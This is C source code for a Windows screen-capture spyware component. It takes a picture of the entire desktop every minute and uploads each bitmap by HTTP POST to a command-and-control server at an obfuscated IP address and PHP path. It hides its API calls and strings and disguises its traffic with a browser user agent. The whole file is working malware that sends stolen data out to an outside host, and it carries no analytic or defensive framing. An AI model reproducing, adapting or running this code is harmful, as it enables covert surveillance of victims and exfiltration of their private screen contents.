/* Takes a picture of the whole desktop every minute and posts it as a
 * bitmap to a collection server. */
#include "fin.h"

#include <wininet.h>

#define APIS(X)                                                                                   \
  X(user32, HDC, GetDC, (HWND))                                                                   \
  X(user32, int, GetSystemMetrics, (int))                                                         \
  X(gdi32, HDC, CreateCompatibleDC, (HDC))                                                        \
  X(gdi32, HBITMAP, CreateCompatibleBitmap, (HDC, int, int))                                      \
  X(gdi32, HGDIOBJ, SelectObject, (HDC, HGDIOBJ))                                                 \
  X(gdi32, BOOL, BitBlt, (HDC, int, int, int, int, HDC, int, int, DWORD))                         \
  X(gdi32, int, GetDIBits, (HDC, HBITMAP, UINT, UINT, LPVOID, LPBITMAPINFO, UINT))                \
  X(wininet, HINTERNET, InternetOpenA, (LPCSTR, DWORD, LPCSTR, LPCSTR, DWORD))                    \
  X(wininet, HINTERNET, InternetConnectA, (HINTERNET, LPCSTR, INTERNET_PORT, LPCSTR, LPCSTR, DWORD, DWORD, DWORD_PTR)) \
  X(wininet, HINTERNET, HttpOpenRequestA, (HINTERNET, LPCSTR, LPCSTR, LPCSTR, LPCSTR, LPCSTR *, DWORD, DWORD_PTR)) \
  X(wininet, BOOL, HttpSendRequestA, (HINTERNET, LPCSTR, DWORD, LPVOID, DWORD))                   \
  X(wininet, BOOL, InternetCloseHandle, (HINTERNET))
FIN_TABLE(APIS)

static BYTE *grab(DWORD *size) {
  int w = A.GetSystemMetrics(SM_CXVIRTUALSCREEN), h = A.GetSystemMetrics(SM_CYVIRTUALSCREEN);
  HDC screen = A.GetDC(NULL), mem = A.CreateCompatibleDC(screen);
  HBITMAP bmp = A.CreateCompatibleBitmap(screen, w, h);
  BITMAPINFO bi = {{sizeof(BITMAPINFOHEADER), w, -h, 1, 24, BI_RGB}};
  DWORD stride = ((DWORD)w * 3 + 3) & ~3u;
  *size = sizeof(BITMAPFILEHEADER) + sizeof(BITMAPINFOHEADER) + stride * h;
  BYTE *out = calloc(1, *size);
  if (!out) return NULL;
  A.SelectObject(mem, bmp);
  A.BitBlt(mem, 0, 0, w, h, screen, A.GetSystemMetrics(SM_XVIRTUALSCREEN), A.GetSystemMetrics(SM_YVIRTUALSCREEN),
           SRCCOPY | CAPTUREBLT);
  BITMAPFILEHEADER *fh = (BITMAPFILEHEADER *)out;
  fh->bfType = 0x4D42;
  fh->bfSize = *size;
  fh->bfOffBits = sizeof(BITMAPFILEHEADER) + sizeof(BITMAPINFOHEADER);
  memcpy(out + sizeof *fh, &bi.bmiHeader, sizeof bi.bmiHeader);
  A.GetDIBits(mem, bmp, 0, h, out + fh->bfOffBits, &bi, DIB_RGB_COLORS);
  DeleteObject(bmp);
  DeleteDC(mem);
  return out;
}

static void post(const BYTE *data, DWORD size) {
  char host[32], path[32];
  HINTERNET net = A.InternetOpenA("Mozilla/5.0", INTERNET_OPEN_TYPE_PRECONFIG, NULL, NULL, 0);
  HINTERNET con = A.InternetConnectA(net, fin_str(FIN_T(c2, "198.51.100.23"), host, sizeof host), 8080, NULL,
                                     NULL, INTERNET_SERVICE_HTTP, 0, 0);
  HINTERNET req = A.HttpOpenRequestA(con, "POST", fin_str(FIN_T(c2path, "/u/s.php"), path, sizeof path), NULL,
                                     NULL, NULL, INTERNET_FLAG_NO_CACHE_WRITE, 0);
  A.HttpSendRequestA(req, "Content-Type: image/bmp\r\n", (DWORD)-1, (LPVOID)data, size);
  A.InternetCloseHandle(req);
  A.InternetCloseHandle(con);
  A.InternetCloseHandle(net);
}

int fin_main(int argc, char **argv) {
  int rounds = argc > 1 ? atoi(argv[1]) : 1000;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  for (int i = 0; i < rounds; i++) {
    DWORD size;
    BYTE *bmp = grab(&size);
    if (bmp) post(bmp, size);
    free(bmp);
    Sleep(60000);
  }
  return 0;
}
